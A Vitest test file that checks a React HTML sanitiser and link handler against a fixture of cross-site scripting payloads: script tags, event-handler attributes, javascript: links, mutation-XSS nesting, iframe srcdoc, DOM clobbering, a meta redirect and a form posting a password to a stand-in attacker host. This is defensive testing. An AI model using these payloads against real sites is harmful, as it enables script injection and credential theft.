// @vitest-environment jsdom
import { cleanup, fireEvent, render } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { clearDebugLog, getDebugLog } from '../../util/debug_log';
import { HtmlView, sanitizeHtml } from './html_view';

/**
 * Formatting that must survive is mixed with content that must not. The entries that assign
 * __pwned use different numbers from 1 to 7, so an unexpected value tells which of them ran: 2 is
 * the onerror picture, 4 the svg onload, 7 the onclick.
 */
const HOSTILE = `
<h2>Agenda</h2>
<p>Welcome <b>all</b> and <i>everyone</i> <u>here</u>.</p>
<ul><li>Coffee</li><li><a href="https://example.com/plan" target="_blank">Plan</a></li></ul>
<ol><li>First</li></ol>
<table><tr><th>When</th><td>09:00</td></tr></table>
<img src="https://example.com/pic.png" alt="pic">
<script>window.__pwned = 1</script>
<img src=x onerror="window.__pwned = 2">
<img src="data:image/png;base64,AAAA" alt="inline">
<a href="javascript:window.__pwned = 3">js link</a>
<a href=" JaVaScRiPt:alert(1)">spaced js link</a>
<a href="vbscript:msgbox(1)">vb link</a>
<a href="data:text/html,<script>alert(1)</script>">data link</a>
<svg onload="window.__pwned = 4"><circle r="5"/></svg>
<iframe srcdoc="<script>parent.__pwned = 5</script>"></iframe>
<form action="https://evil.example/steal"><input name="password"><button>Send</button></form>
<style>body { display: none }</style>
<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 6"></style></mglyph></table></mtext></math>
<div style="position:fixed;inset:0;z-index:9999" onclick="window.__pwned = 7">overlay</div>
<img src="https://example.com/map.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.example/"></map>
<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">
<p id="root" class="ion-page" name="boot-splash">clobber</p>
<base href="https://evil.example/">
<meta http-equiv="refresh" content="0;url=https://evil.example/">
`;

declare global {
  interface Window {
    __pwned?: number;
  }
}

beforeEach(() => {
  clearDebugLog();
  // The window outlives a single test, so a value set by an earlier one would otherwise be taken
  // for a failure of the next.
  window.__pwned = undefined;
});
afterEach(() => cleanup());

/**
 * Returns the box that HtmlView itself renders. Queries on it see only its descendants, which is
 * why the search for [class] can expect nothing although the box carries a class of its own.
 */
function view(html: string | undefined, className?: string): HTMLElement {
  const { container } = render(<HtmlView html={html} className={className} />);
  return container.firstElementChild as HTMLElement;
}

describe('HtmlView sanitising', () => {
  it('removes everything active or escaping from a hostile fragment and keeps the formatting', () => {
    const box = view(HOSTILE);
    for (const selector of [
      'script',
      'svg',
      'math',
      'iframe',
      'frame',
      'form',
      'input',
      'button',
      'style',
      'object',
      'embed',
      'map',
      'area',
      '[usemap]',
      'base',
      'meta',
      '[style]',
      '[class]',
      '[id]',
      '[name]',
      '[target]',
      '[srcdoc]',
    ]) {
      // The selector is passed as the message, so a failure inside the loop names the element or
      // attribute that got through.
      expect(box.querySelectorAll(selector), selector).toHaveLength(0);
    }
    // Collects the attributes of every element in the box, because a selector cannot match on the
    // start of an attribute's name.
    const attributes = [...box.querySelectorAll('*')].flatMap((element) => [...element.attributes]);
    expect(attributes.filter((attribute) => attribute.name.startsWith('on'))).toEqual([]);
    // Links that lost their address no longer match a[href]; what remains must be https.
    for (const link of box.querySelectorAll('a[href]')) {
      expect(link.getAttribute('href')).toMatch(/^https:/);
    }
    // Of the pictures in the fragment only the two with a web address stay, in document order. The
    // relative src=x and the data: picture are dropped whole, and map.png stays but loses its
    // usemap.
    expect([...box.querySelectorAll('img')].map((img) => img.getAttribute('src'))).toEqual([
      'https://example.com/pic.png',
      'https://example.com/map.png',
    ]);
    // Formatting stays.
    expect(box.querySelector('h2')).toHaveTextContent('Agenda');
    expect(box.querySelector('b')).toHaveTextContent('all');
    expect(box.querySelector('i')).toHaveTextContent('everyone');
    expect(box.querySelectorAll('ul > li')).toHaveLength(2);
    expect(box.querySelector('ol > li')).toHaveTextContent('First');
    expect(box.querySelector('td')).toHaveTextContent('09:00');
    expect(box.querySelector('a[href="https://example.com/plan"]')).toHaveTextContent('Plan');
    expect(box).toHaveTextContent('overlay');
    expect(box).toHaveTextContent('clobber');
    // The rendered box is attached to the document, so an id that survived would be found here and
    // could be mistaken for the app's own root element.
    expect(document.getElementById('root')).toBeNull();
    expect(window.__pwned).toBeUndefined();
  });

  // The output is compared as an exact string, so an added attribute fails as well as a missing
  // one. A web picture loses its srcset and gains referrerpolicy, while a relative one disappears
  // entirely. In the noscript case the title text would close the noscript element if parsed with
  // scripting on and turn the picture into a real element; the result keeps neither the title nor
  // the picture.
  it.each([
    ['<p onmouseover="x()">t</p>', '<p>t</p>'],
    ['<a href="https://a.example/" target="_top">a</a>', '<a href="https://a.example/">a</a>'],
    ['<a href="mailto:x@example.com">m</a>', '<a href="mailto:x@example.com">m</a>'],
    [
      '<img src="http://a.example/p.png" srcset="data:image/png;base64,AA 2x">',
      '<img src="http://a.example/p.png" referrerpolicy="no-referrer">',
    ],
    ['<img src="/relative.png">', ''],
    ['<p style="color:red">c</p>', '<p>c</p>'],
    ['<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>', '<p></p>'],
  ])('%s becomes %s', (html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected);
  });

  // Both values leave sanitizeHtml at its first line with an empty string, yet the box and its
  // class are still rendered.
  it.each([undefined, ''])('%j gives an empty box', (html) => {
    const box = view(html);
    expect(box).toBeEmptyDOMElement();
    expect(box).toHaveClass('quillon-html-view');
  });
});

describe('HtmlView links', () => {
  // The click starts on the <b> inside the link, so the handler on the box has to find the link by
  // walking up from the target.
  it('a tap writes "Opening <address>..." and opens nothing', () => {
    const box = view('<p>Read <a href="https://example.com/plan"><b>the plan</b></a></p>', 'agenda');
    expect(box).toHaveClass('quillon-html-view', 'agenda');
    // The event must bubble to reach React's handler, and must be cancelable, or defaultPrevented
    // would stay false whatever the handler does.
    const click = new MouseEvent('click', { bubbles: true, cancelable: true, button: 0 });
    box.querySelector('b')!.dispatchEvent(click);
    expect(click.defaultPrevented).toBe(true);
    expect(getDebugLog()).toEqual(['Opening https://example.com/plan...']);
  });

  // A browser reports a middle click as auxclick and a ctrl click as click, and both would
  // normally open the address in a new tab. The first goes through onAuxClick and the second
  // through onClick, so each handler is covered.
  it.each([
    ['a middle click', () => new MouseEvent('auxclick', { bubbles: true, cancelable: true, button: 1 })],
    ['a ctrl click', () => new MouseEvent('click', { bubbles: true, cancelable: true, ctrlKey: true })],
  ])('%s is held back as well', (_case, create) => {
    const box = view('<a href="https://example.com/x">x</a>');
    const event = create();
    box.querySelector('a')!.dispatchEvent(event);
    expect(event.defaultPrevented).toBe(true);
  });

  // Sanitising removes the href but leaves the <a> element, so the click is still recognised as
  // one on a link. With no address to name, nothing is logged.
  it('a link whose address was removed is logged with nothing and does not navigate', () => {
    const open = vi.spyOn(window, 'open');
    const box = view('<a href="javascript:alert(1)">js</a>');
    fireEvent.click(box.querySelector('a')!);
    expect(getDebugLog()).toEqual([]);
    expect(open).not.toHaveBeenCalled();
  });

  // The default action must stay untouched outside links; holding back every click in the box
  // would fail here.
  it('a tap outside links does nothing', () => {
    const box = view('<p>plain</p>');
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    box.querySelector('p')!.dispatchEvent(click);
    expect(click.defaultPrevented).toBe(false);
    expect(getDebugLog()).toEqual([]);
  });
});
